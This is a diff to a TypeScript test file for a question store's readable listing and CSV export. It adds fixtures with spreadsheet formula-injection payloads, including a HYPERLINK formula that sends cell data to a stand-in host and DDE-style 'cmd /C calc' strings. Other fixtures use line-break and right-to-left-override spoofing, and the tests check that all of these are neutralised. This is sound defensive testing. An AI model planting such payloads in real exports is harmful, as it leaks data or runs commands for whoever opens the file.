@@ -24,6 +24,15 @@ const OLDER: StoredQuestion = {
   question: 'renk \u001b[31mkırmızı\u001b[0m 🎉',
 };
 
+const FORMULAS: StoredQuestion = {
+  id: 3,
+  receivedAt: '2024-03-03T10:00:00.000Z',
+  a: 'a',
+  name: '=HYPERLINK("http://x.example/?"&A1,"tıkla")',
+  email: "+cmd|' /C calc'!A0",
+  question: "@SUM(1+1)*cmd|' /C calc'!A0",
+};
+
 describe('readable listing', () => {
   const text = formatReadable([NEWER, OLDER]);
 
@@ -48,6 +57,39 @@ describe('readable listing', () => {
     );
   });
 
+  it('cannot print an entry of its own through a name with line breaks', () => {
+    const fake = {
+      ...OLDER,
+      id: 3,
+      name: 'Ali\n\n#999  2024-03-01T00:00:00.000Z\nName:     Sahte',
+    };
+    const lines = formatReadable([fake]).split('\n');
+    expect(lines.filter((line) => line.startsWith('#'))).toEqual(['#3  2024-03-01T21:05:09.123Z']);
+    expect(lines[1]).toBe(
+      'Name:     Ali\\u{a}\\u{a}#999  2024-03-01T00:00:00.000Z\\u{a}Name:     Sahte',
+    );
+  });
+
+  it.each([
+    ['a right-to-left override', 'abc\u202Egpj.exe', 'abc\\u{202e}gpj.exe'],
+    ['isolates and marks', '\u2067x\u2069\u200F\u061C', '\\u{2067}x\\u{2069}\\u{200f}\\u{61c}'],
+    [
+      'invisible characters',
+      'a\u200Bb\u2060c\uFEFFd\u00ADe',
+      'a\\u{200b}b\\u{2060}c\\u{feff}d\\u{ad}e',
+    ],
+    ['line and paragraph separators', 'a\u2028b\u2029c\u0085d', 'a\\u{2028}b\\u{2029}c\\u{85}d'],
+    ['a carriage return', 'a\rb', 'a\\u{d}b'],
+    ['a joiner outside an emoji sequence', 'a\u200Db', 'a\\u{200d}b'],
+    ['an emoji sequence, kept', 'aile 👨‍👩‍👧 🏳️‍🌈', 'aile 👨‍👩‍👧 🏳️‍🌈'],
+    ['a tab, kept', 'a\tb', 'a\tb'],
+  ])('shows %s in a name and an e-mail as escapes', (_label, value, shown) => {
+    const text = formatReadable([{ ...OLDER, name: value, email: value, question: value }]);
+    expect(text).toContain(`Name:     ${shown}\n`);
+    expect(text).toContain(`E-mail:   ${shown}\n`);
+    expect(text).toContain(`Question: ${shown}\n`);
+  });
+
   it('says so when there is nothing', () => {
     expect(formatReadable([])).toBe('No questions stored.\n');
   });
@@ -59,6 +101,32 @@ describe('exports', () => {
       'id,received_at,name,email,question\r\n' +
         '2,2024-03-02T08:30:00.000Z,"Şule ""Şu"" Çınar",sule@örnek.tr,"Su, ne zaman?\nİkinci satır\r\nüçüncü"\r\n' +
         '1,2024-03-01T21:05:09.123Z,,,renk \u001b[31mkırmızı\u001b[0m 🎉\r\n',
+    );
+  });
+
+  it.each([
+    ['=1+1', "'=1+1"],
+    ['+90 555', "'+90 555"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', `"'\r=1"`],
+    ['a=1', 'a=1'],
+    [' =1', ' =1'],
+    ['', ''],
+  ])('makes the field %j safe for a spreadsheet', (value, field) => {
+    const csv = formatCsv([{ ...OLDER, question: value }]);
+    expect(csv.split('\r\n')[1]).toBe(`1,2024-03-01T21:05:09.123Z,,,${field}`);
+  });
+
+  it('prefixes formulas in every column, and gives them exactly when raw', () => {
+    expect(formatCsv([FORMULAS]).split('\r\n')[1]).toBe(
+      `3,2024-03-03T10:00:00.000Z,"'=HYPERLINK(""http://x.example/?""&A1,""tıkla"")",` +
+        `'+cmd|' /C calc'!A0,'@SUM(1+1)*cmd|' /C calc'!A0`,
+    );
+    expect(formatCsv([FORMULAS], { raw: true }).split('\r\n')[1]).toBe(
+      `3,2024-03-03T10:00:00.000Z,"=HYPERLINK(""http://x.example/?""&A1,""tıkla"")",` +
+        `+cmd|' /C calc'!A0,@SUM(1+1)*cmd|' /C calc'!A0`,
     );
   });
 
@@ -83,18 +151,27 @@ describe('npm run questions', () => {
     const dir = mkdtempSync(join(tmpdir(), 'questions-cli-'));
     try {
       const file = join(dir, 'q.sqlite');
-      const store = openQuestionStore(file);
+      const store = await openQuestionStore(file);
+      await store.add({ ...FORMULAS });
       await store.add({ ...OLDER });
       await store.add({ ...NEWER });
-      store.close();
+      await store.close();
       const env = { ...process.env, QUESTIONS_DB: file };
       const json = await run('npx', ['tsx', 'server/questions-cli.ts', '--json'], { env });
       expect((JSON.parse(json.stdout) as { name: string }[]).map((q) => q.name)).toEqual([
         NEWER.name,
         OLDER.name,
+        FORMULAS.name,
       ]);
       const csv = await run('npx', ['tsx', 'server/questions-cli.ts', '--csv'], { env });
-      expect(csv.stdout.split('\r\n')[1]).toMatch(/^2,2024-03-02T08:30:00.000Z,"Şule/);
+      expect(csv.stdout.split('\r\n')[1]).toMatch(/^3,2024-03-02T08:30:00.000Z,"Şule/);
+      expect(csv.stdout).toContain(`,"'=HYPERLINK(`);
+      const raw = await run('npx', ['tsx', 'server/questions-cli.ts', '--csv', '--raw'], { env });
+      expect(raw.stdout).toContain(`,"=HYPERLINK(`);
+      const readable = await run('npx', ['tsx', 'server/questions-cli.ts'], { env });
+      expect(readable.stdout).toContain('3 question(s)');
+      const rawAlone = run('npx', ['tsx', 'server/questions-cli.ts', '--raw'], { env });
+      await expect(rawAlone).rejects.toMatchObject({ code: 2 });
 
       const missing = run('npx', ['tsx', 'server/questions-cli.ts'], {
         env: { ...process.env, QUESTIONS_DB: join(dir, 'absent.sqlite') },
